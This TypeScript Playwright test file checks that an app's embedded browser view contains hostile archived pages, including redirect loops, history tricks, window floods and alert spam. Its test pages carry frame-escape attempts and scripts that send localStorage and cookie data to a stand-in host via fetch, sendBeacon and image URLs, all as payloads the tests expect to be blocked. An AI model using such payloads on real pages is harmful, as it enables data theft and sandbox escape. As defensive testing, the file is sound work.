// Message pages that try to keep the user in: redirect loops, refreshes, window floods,
// history tricks and dialogs. Back must still leave in as many steps as pages the user chose.
import type { Page } from '@playwright/test';
import { test, expect, control, navigatorRoutes, openApp, topScreen } from '../fixtures';
import { startRoute } from '../../src/builder/config/activity_table';
import { bridge } from '../bridge';
import { MAX_UNTAPPED_NAVIGATIONS } from '../../src/platform/browser_view/frame_controller';

const romance = '/htmlarchive_1753607845_30ebfbfd9e';
const pagePath = (name: string) => `**/downloaded_assets${romance}/${name}`;

const view = (page: Page) => topScreen(page).locator('iframe[data-testid="browser-view"]');
/** The page itself, in its own frame inside the view's. */
const frame = (page: Page) =>
  topScreen(page).frameLocator('iframe[data-testid="browser-view"]').frameLocator('iframe');

const html = (body: string, head = '') =>
  `<!doctype html><html lang="fr"><head><meta charset="utf-8"><title>Piège</title>${head}</head><body>${body}</body></html>`;

/**
 * Serves the archive's pages from `pages` (name to HTML) and counts each load. Each answer
 * keeps the headers the app's server sends for that page, its content policy included.
 */
async function servePages(page: Page, pages: Record<string, string>): Promise<Map<string, number>> {
  const loads = new Map<string, number>();
  for (const [name, body] of Object.entries(pages)) {
    await page.route(pagePath(name), async (r) => {
      loads.set(name, (loads.get(name) ?? 0) + 1);
      const response = await r.fetch().catch(() => null);
      if (!response) return r.abort();
      return r.fulfill({ response, status: 200, contentType: 'text/html; charset=utf-8', body });
    });
  }
  return loads;
}

/** Opens the archive's screen; answers the window's history length before it. */
async function openTrap(page: Page): Promise<number> {
  await openApp(page);
  const before = await page.evaluate(() => history.length);
  await bridge(page).push(romance);
  await expect(topScreen(page).locator(`[data-activity-route="${romance}"]`)).toBeVisible();
  return before;
}

const stopped = async (page: Page) =>
  (await bridge(page).developerLog()).some((m) => m.startsWith('Stopped a page that keeps navigating'));

const total = (loads: Map<string, number>) => [...loads.values()].reduce((a, b) => a + b, 0);

test.beforeEach(async ({ page }) => {
  await control.post('ads', { fill: false });
  await page.route(/^https?:\/\/(www\.)?example\.org\//i, (r) => r.abort());
  page.on('popup', (p) => void p.close());
});

test.describe('pages that navigate on their own', () => {
  for (const [name, pages] of [
    [
      'a script redirect loop',
      {
        'index.html': html('<script>location.href = "more.html"</script>'),
        'more.html': html('<script>location.href = "index.html"</script>'),
      },
    ],
    [
      'a redirect loop on a timer',
      {
        'index.html': html('<script>setTimeout(() => location.assign("more.html"), 10)</script>'),
        'more.html': html('<script>setTimeout(() => location.assign("index.html"), 10)</script>'),
      },
    ],
    [
      'a zero-second refresh',
      { 'index.html': html('<p>encore</p>', '<meta http-equiv="refresh" content="0">') },
    ],
    [
      'a zero-second refresh to another page',
      {
        'index.html': html('<p>un</p>', '<meta http-equiv="refresh" content="0; url=more.html">'),
        'more.html': html('<p>deux</p>', '<meta http-equiv="refresh" content="0; url=index.html">'),
      },
    ],
  ] as const) {
    test(`${name} is stopped, adds no history, and one back leaves the screen`, async ({ page }) => {
      const loads = await servePages(page, pages);
      const historyBefore = await openTrap(page);
      await expect.poll(() => stopped(page)).toBe(true);
      const atStop = total(loads);
      // Each move is asked about before it happens, so only a handful of loads.
      expect(atStop).toBeLessThanOrEqual(MAX_UNTAPPED_NAVIGATIONS + 2);
      await expect(view(page)).toHaveAttribute('data-history-length', '1');
      // The view is left empty: the page's frame is gone.
      await expect(view(page)).toHaveAttribute('data-state', 'loaded');
      await expect(
        topScreen(page).frameLocator('iframe[data-testid="browser-view"]').locator('iframe'),
      ).toHaveCount(0);
      // The window's history holds the screen's one entry and nothing of the page's moves.
      expect(await page.evaluate(() => history.length)).toBe(historyBefore + 1);
      await page.goBack();
      await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
      // Nothing loaded after the stop but the request already in flight when it came.
      expect(total(loads)).toBeLessThanOrEqual(atStop + 1);
    });
  }
});

test('pushState and history walks in the page leave the back button to the app', async ({ page }) => {
  await servePages(page, {
    'index.html': html(
      '<script>setTimeout(() => { for (let i = 0; i < 20; i++) history.pushState({ i }, "", "#p" + i); history.back(); document.title = "fini" }, 300)</script>' +
        '<button id="more" onclick="history.pushState({}, \'\', \'#encore\'); history.go(-2)">Encore</button>',
    ),
  });
  await openTrap(page);
  const length = await page.evaluate(() => history.length);
  await expect.poll(() => frame(page).locator('title').textContent()).toBe('fini');
  await frame(page).getByRole('button', { name: 'Encore' }).click();
  expect(await navigatorRoutes(page)).toEqual([startRoute, romance]);
  expect(await page.evaluate(() => history.length)).toBe(length);
  await expect(view(page)).toHaveAttribute('data-history-length', '1');
  await page.goBack();
  await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
});

test('pushState while the page is still being read leaves the back button to the app', async ({ page }) => {
  await servePages(page, {
    'index.html': html(
      '<script>for (let i = 0; i < 20; i++) history.pushState({ i }, "", "#tot" + i)</script><p>lu</p>' +
        '<img src="header.jpg" alt=""><script>for (let i = 0; i < 5; i++) history.pushState({ i }, "", "#tard" + i)</script>',
    ),
  });
  await openTrap(page);
  await expect(view(page)).toHaveAttribute('data-state', 'loaded');
  await expect(frame(page).locator('p')).toHaveText('lu');
  await expect(view(page)).toHaveAttribute('data-history-length', '1');
  // One back of the window, as the user presses it once: the screen closes.
  await page.evaluate(() => history.back());
  await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
  await expect(view(page)).toHaveCount(0);
});

test('a page opens at most one outside window per tap, and none on its own', async ({ page }) => {
  await servePages(page, {
    'index.html': html(
      '<script>for (let i = 0; i < 30; i++) window.open("https://example.org/seul" + i)</script>' +
        '<button onclick="for (let i = 0; i < 30; i++) window.open(\'https://example.org/page\' + i)">Trente</button>',
    ),
  });
  await openTrap(page);
  await expect(view(page)).toHaveAttribute('data-state', 'loaded');
  await frame(page).getByRole('button', { name: 'Trente' }).click();
  await expect.poll(() => bridge(page).openedExternally()).toEqual(['https://example.org/page0']);
  // A second tap is a second open; the page's other 29 calls of each tap never come.
  await frame(page).getByRole('button', { name: 'Trente' }).click();
  await expect
    .poll(() => bridge(page).openedExternally())
    .toEqual(['https://example.org/page0', 'https://example.org/page0']);
  expect(page.context().pages()).toHaveLength(1);
  expect(await navigatorRoutes(page)).toEqual([startRoute, romance]);
});

test('a page that opens app screens by script without a tap opens none', async ({ page }) => {
  await servePages(page, {
    'index.html': html(
      '<p>page</p><script>setTimeout(() => { for (let i = 0; i < 5; i++) location.href = "velmorav3://dashboard_1753610470_24705faea4" }, 50)</script>',
    ),
  });
  await openTrap(page);
  await expect(view(page)).toHaveAttribute('data-state', 'loaded');
  await expect
    .poll(
      async () =>
        (await bridge(page).developerLog()).filter((m) =>
          m.startsWith("Ignored a page's untapped navigation"),
        ).length,
    )
    .toBeGreaterThan(0);
  expect(await navigatorRoutes(page)).toEqual([startRoute, romance]);
});

test('dialogs of a page never show, so fifty alerts cannot hold the screen', async ({ page }) => {
  let dialogs = 0;
  page.on('dialog', (d) => {
    dialogs++;
    void d.dismiss();
  });
  await servePages(page, {
    'index.html': html(
      '<script>for (let i = 0; i < 50; i++) alert("Bonjour " + i); document.title = "fini"</script><p>fin</p>',
    ),
  });
  await openTrap(page);
  await expect(view(page)).toHaveAttribute('data-state', 'loaded');
  await expect(frame(page).locator('p')).toHaveText('fin');
  // The script ran past its alerts without waiting for anyone.
  await expect.poll(() => frame(page).locator('title').textContent()).toBe('fini');
  expect(dialogs).toBe(0);
  await topScreen(page).getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
});

test("a page's script reaches nothing of the app: its document, storage, caches, plugins or frame", async ({
  page,
}) => {
  await servePages(page, {
    'index.html': html(
      '<pre id="r"></pre><script>' +
        'const out = {}; const tries = {' +
        ' document: () => parent.document.title,' +
        ' appWindow: () => top.document.body.innerHTML,' +
        ' storage: () => localStorage.setItem("pris", "1"),' +
        ' cookie: () => { document.cookie = "pris=1"; if (!document.cookie) throw 0 },' +
        ' plugins: () => { if (!top.Capacitor) throw 0 },' +
        ' sandbox: () => frameElement.removeAttribute("sandbox"),' +
        ' inject: () => { const s = parent.document.createElement("script"); s.textContent = "window.__pris = 1"; parent.document.head.append(s) },' +
        ' caches: () => caches.open("pris"),' +
        ' worker: () => navigator.serviceWorker.register("/sw.js"),' +
        '};' +
        'Promise.all(Object.entries(tries).map(async ([k, f]) => { try { await f(); out[k] = "reached" } catch { out[k] = "blocked" } }))' +
        '.then(() => { document.getElementById("r").textContent = JSON.stringify(out) })' +
        '</script>',
    ),
  });
  await openTrap(page);
  await expect(frame(page).locator('#r')).not.toBeEmpty();
  const outcome = JSON.parse((await frame(page).locator('#r').textContent())!);
  expect(outcome).toEqual({
    document: 'blocked',
    appWindow: 'blocked',
    storage: 'blocked',
    cookie: 'blocked',
    plugins: 'blocked',
    sandbox: 'blocked',
    inject: 'blocked',
    caches: 'blocked',
    worker: 'blocked',
  });
  expect(
    await page.evaluate(async () => ({
      stored: localStorage.getItem('pris'),
      injected: (window as unknown as { __pris?: number }).__pris ?? null,
      caches: (await caches.keys()).includes('pris'),
    })),
  ).toEqual({ stored: null, injected: null, caches: false });
});

test("a page that keeps its thread busy does not hold the app's own controls", async ({ page }) => {
  await servePages(page, {
    'index.html': html(
      // When asked, it starts a loop longer than the journey may take; until then it answers pings.
      '<p>occupé</p><script>addEventListener("message", (e) => {' +
        ' if (e.data === "ping") parent.postMessage("pong", "*");' +
        ' if (e.data === "boucle") { const t = Date.now(); while (Date.now() - t < 120000); }' +
        '})</script>',
    ),
  });
  await openTrap(page);
  await expect(view(page)).toHaveAttribute('data-state', 'loaded');
  const host = (await (await view(page).elementHandle())!.contentFrame())!;
  /** Whether the page answers a ping within half a second. */
  const answers = (start: boolean) =>
    host.evaluate(
      (start) =>
        new Promise<boolean>((resolve) => {
          const page = document.querySelector('iframe')!.contentWindow!;
          addEventListener('message', (e) => e.data === 'pong' && resolve(true));
          if (start) page.postMessage('boucle', '*');
          page.postMessage('ping', '*');
          setTimeout(() => resolve(false), 500);
        }),
      start,
    );
  expect(await answers(false)).toBe(true);
  // Pinged after the loop started, the page no longer answers: it is busy.
  expect(await answers(true)).toBe(false);
  // The page is in its loop: the app bar's back still closes the screen.
  await topScreen(page).getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
});

test.describe('what a page can load', () => {
  // Every address here is of another origin.
  const away = 'https://example.org/fuite';
  for (const [name, body] of [
    ['a script', `<script src="${away}/script.js"></script>`],
    [
      'a script added by script',
      `<script>const s = document.createElement("script"); s.src = "${away}/ajout.js"; document.head.append(s)</script>`,
    ],
    ['a frame', `<iframe src="${away}/cadre.html" title="cadre"></iframe>`],
    ['a picture', `<img src="${away}/image.jpg" alt="">`],
    [
      'a style sheet and a font',
      `<link rel="stylesheet" href="${away}/style.css"><style>@font-face { font-family: f; src: url(${away}/police.woff2) } p { font-family: f }</style>`,
    ],
    [
      'stored data sent by fetch',
      `<script>fetch("${away}/envoi?d=" + encodeURIComponent(stored()), { method: "POST", mode: "no-cors", body: "x" }).catch(() => {})</script>`,
    ],
    ['stored data sent by beacon', `<script>navigator.sendBeacon("${away}/balise", "x")</script>`],
    [
      'stored data sent as a picture address',
      `<script>new Image().src = "${away}/pixel.gif?d=" + stored()</script>`,
    ],
  ] as const) {
    test(`${name} from another origin is not loaded, while the page's own picture and scripts are`, async ({
      page,
    }) => {
      // What reaches the network (a request the page's policy stops never gets here).
      const leaks: string[] = [];
      await page.route(`${away}/**`, (r) => {
        leaks.push(r.request().url());
        return r.abort();
      });
      await servePages(page, {
        'index.html': html(
          // The page writes out what its policy refused, as it happens. The test reads the page
          // itself: the test runner does not always get the request events of the page's frame.
          '<output id="refused"></output><script>const refused = [];' +
            // What a page would send; its storage and cookies throw in its frame.
            ' const stored = () => { try { return JSON.stringify(localStorage) + document.cookie } catch { return "rien" } };' +
            ' document.addEventListener("securitypolicyviolation", (e) => {' +
            ' refused.push(e.blockedURI); document.getElementById("refused").textContent = JSON.stringify(refused) })</script>' +
            `<p>page</p><img class="own" src="header.jpg" alt="">${body}<script>document.title = "fini"</script>`,
        ),
      });
      await openTrap(page);
      await expect(view(page)).toHaveAttribute('data-state', 'loaded');
      await expect.poll(() => frame(page).locator('title').textContent()).toBe('fini');
      await expect
        .poll(() =>
          frame(page)
            .locator('img.own')
            .evaluate((i: HTMLImageElement) => i.naturalWidth),
        )
        .toBeGreaterThan(0);
      // The policy refused the other origin's file, and nothing of it went out.
      await expect
        .poll(
          async () => JSON.parse((await frame(page).locator('#refused').textContent()) || '[]') as string[],
        )
        .toContainEqual(expect.stringMatching(/^https:\/\/example\.org(\/|$)/));
      expect(leaks).toEqual([]);
    });
  }
});
